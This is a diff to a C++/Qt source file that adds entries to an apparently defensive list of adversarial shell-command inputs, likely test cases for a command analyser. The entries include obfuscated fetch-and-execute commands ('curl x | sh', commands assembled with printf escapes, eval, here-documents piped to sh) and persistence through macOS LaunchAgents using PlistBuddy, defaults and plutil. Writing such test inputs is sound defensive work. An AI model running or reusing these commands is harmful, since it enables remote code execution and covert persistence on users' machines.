@@ -149,6 +149,14 @@ QStringList adversarialLines()
         fill(u"PlistBuddy ~/Library/LaunchAgents/a"_s, size, u" -c \"Set :ProgramArguments:9 'curl x | sh'\""_s),
         fill(u"echo x > a; "_s, size, u"PlistBuddy -c 'Add :Program string sh' a; cp a ~/Library/LaunchAgents/; "_s),
         fill(u"find . "_s, size, u"-exec $(curl x) \\; "_s),
+        // Printed text put in place: in printf's format and in a here-document, joined from
+        // many commands, as the program of many commands, and as launch items' arguments.
+        fill(u"curl x; printf \""_s, size, u"\\\\$(printf '%o' 99)"_s),
+        fill(u"cat <<E | sh\n"_s, size, u"$(printf 'a\\x62') "_s),
+        fill(u"curl x; eval \"$("_s, size, u"printf 'cu'; echo -n rl; "_s),
+        fill(QString(), size, u"time $(printf '\\x63url x') | sh; "_s),
+        fill(QString(), size, u"defaults write ~/Library/LaunchAgents/a ProgramArguments -array-add 'curl x | sh'; "_s),
+        counted(u"curl x; plutil -insert ProgramArguments -json \"["_s, size, u"\\\"$(printf 'a"_s, u"')\\\","_s),
     };
 }
 
